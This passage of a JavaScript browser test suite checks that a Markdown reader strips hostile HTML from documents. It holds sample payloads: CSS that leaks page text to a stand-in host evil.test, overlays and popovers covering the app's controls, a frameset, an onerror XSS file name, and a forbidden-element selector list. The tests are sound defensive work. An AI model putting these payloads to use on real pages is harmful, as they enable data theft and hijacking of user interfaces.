    // The document's own style sheets and styles would read the page's texts out through image
    // requests, or restyle and cover its controls.
    { name: 'style sheets', html: '<style>body:has(#docName[title*="h" i]) .toolbar { background: url(http://evil.test/css) } ' +
      '.toolbar, #aboutOverlay { display: block !important; }</style><style>@import url(http://evil.test/import);</style>' },
    { name: 'positioned and fetching style attributes', html: '<div style="position: fixed; inset: 0; z-index: 99; ' +
      'background: url(http://evil.test/style)">cover</div><p style="text-align: center; background-image: url(http://evil.test/p)">p</p>' },
    { name: 'popovers and commands', html: '<button popovertarget="pop" id="go">go</button><div popover id="pop">over everything</div>' +
      '<button commandfor="dlg" command="show-modal">show</button><dialog id="dlg">modal</dialog>', click: '#go' },
  ];
  const FORBIDDEN = 'script, iframe, frame, object, embed, form, base, meta, style, [onerror], [onfocus], [ontoggle], ' +
    '[onbegin], [onmouseover], image, foreignObject, figure.diagram a, [popover], [popovertarget], [command], ' +
    '[style*="url"], [style*="position"], [href*="javascript:" i], [src*="javascript:" i]';

  test('run none of their code and keep the rest of the markup', () => {
    const files = {};
    cases.forEach((c, i) => (files[`h${i}.md`] = `# Case ${i}\n\n${c.html}\n\nAfter the payload.\n`));
    return withReader({ files }, async (r) => {
      for (const [i, c] of cases.entries()) {
        // The long ones take seconds on a slow machine running two browsers at once.
        await r.show(`h${i}.md`, 60000);
        if (c.click) {
          const link = r.page.locator('#content ' + c.click);
          if (await link.count()) await link.first().click({ force: true });
        }
        if (c.settle) {
          // Every formula typeset, every code block near the view highlighted, every diagram done.
          await r.until(() => !document.getElementById('content').shadowRoot.querySelector('.diagram-pending, span.math:not([data-typeset])'),
            undefined, c.name + ' settled', 15000);
          await r.page.hover('#content', { force: true });
          await r.page.locator('#content figure.diagram').evaluateAll((all) =>
            all.forEach((f) => f.querySelectorAll('*').forEach((e) => e.dispatchEvent(new MouseEvent('click', { bubbles: true })))));
        }
        await sleep(150);
        const seen = await r.page.evaluate((forbidden) => ({
          pwned: window.__pwned,
          left: [document.getElementById('content'), document.getElementById('content').shadowRoot].flatMap((a) => [...a.querySelectorAll(forbidden)]).map((e) => e.outerHTML),
          after: document.getElementById('content').shadowRoot.textContent.includes('After the payload.'),
          heading: document.querySelector('#toc a')?.textContent,
        }), FORBIDDEN);
        assert.deepEqual(seen, { pwned: undefined, left: [], after: true, heading: `Case ${i}` }, c.name);
        assert.equal(r.page.url(), ORIGIN, c.name);
      }
      await sleep(300);
      assert.deepEqual(r.calls().filter((p) => JSON.stringify(p).includes('PWNED')), []);
      assert.deepEqual(r.sent.filter((m) => m.method !== 'hostCallback' || m.id === 999), []);
      assert.deepEqual(r.requests.filter((u) => u.includes('evil.test')), []);
      // The page still works after all of them.
      await r.page.click('#btnTheme');
      assert.equal(await r.page.evaluate(() => document.body.dataset.theme), 'dark');
    });
  });

  test('reaches none of the page: its labels, texts to translate, ids and styles stay in the document', () =>
    withReader({ files: { 'reach.md': [
      '# Reach',
      '<label for="btnRegisterAssoc" style="position: fixed; inset: 0; opacity: 0">cover</label>',
      '<label for="btnTheme" id="themeLabel">theme</label>',
      '<p data-i18n="app.title" id="translated">document words</p>',
      '<p id="docName" title="not the page">a document element with a page id</p>',
      '<p style="text-align: right; color: red" id="aligned">right</p>',
      '<p style="color: red" id="coloured">plain</p>',
    ].join('\n\n') + '\n' } }, async (r) => {
      await r.show('reach.md');
      // A click on the toolbar reaches the toolbar, not something the document put over it.
      const hit = await r.page.evaluate(() => {
        const box = document.getElementById('btnToc').getBoundingClientRect();
        return document.elementFromPoint(box.left + 4, box.top + 4).closest('#btnToc') !== null;
      });
      assert.ok(hit, 'the contents button is on top');
      await r.page.click('#content #themeLabel');
      await r.page.selectOption('#langSelect', 'vi');
      const seen = await r.page.evaluate(() => {
        const root = document.getElementById('content').shadowRoot;
        return {
          theme: document.body.dataset.theme,
          translated: root.getElementById('translated').textContent,
          docName: document.getElementById('docName').textContent,
          aligned: root.getElementById('aligned').getAttribute('style'),
          coloured: root.getElementById('coloured').getAttribute('style'),
          positioned: [...root.querySelectorAll('*')].filter((e) => getComputedStyle(e).position !== 'static').length,
        };
      });
      assert.deepEqual(seen, { theme: 'light', translated: 'document words', docName: 'reach.md',
        aligned: 'text-align: right', coloured: null, positioned: 0 });
      assert.deepEqual(r.calls('registerAssoc'), []);
    }));

  test('a document that is a frameset shows nothing of it', () =>
    withReader({ files: { 'f.md': '<frameset><frame src="http://evil.test/"></frameset>\n' } }, async (r) => {
      await r.show('f.md');
      const article = await r.page.evaluate(() => document.getElementById('content').shadowRoot.querySelector('.document').innerHTML);
      assert.equal(article, '');
      assert.deepEqual(r.requests.filter((u) => u.includes('evil.test')), []);
    }));

  test('a file name and headings made of markup are shown as text', () => {
    const name = '<img src=x onerror=window.__pwned=1>.md';
    return withReader({ files: { [name]: '# <b>bold</b> &lt;i&gt;\n' } }, async (r) => {
      await r.show(name);
      const seen = await r.page.evaluate(() => ({
        pwned: window.__pwned,
        docName: document.getElementById('docName').textContent,
        menu: document.querySelector('#recentMenu a').textContent,
        // Whatever the contents text holds, it stays text.
        toc: document.querySelector('#toc a').textContent.includes('<i>') &&
          document.querySelector('#toc a').childElementCount === 0,
        images: document.querySelectorAll('.toolbar img, #recentMenu img, #toc img').length,
      }));
      assert.deepEqual(seen, { pwned: undefined, docName: name, menu: name, toc: true, images: 0 });
    });
  });
});
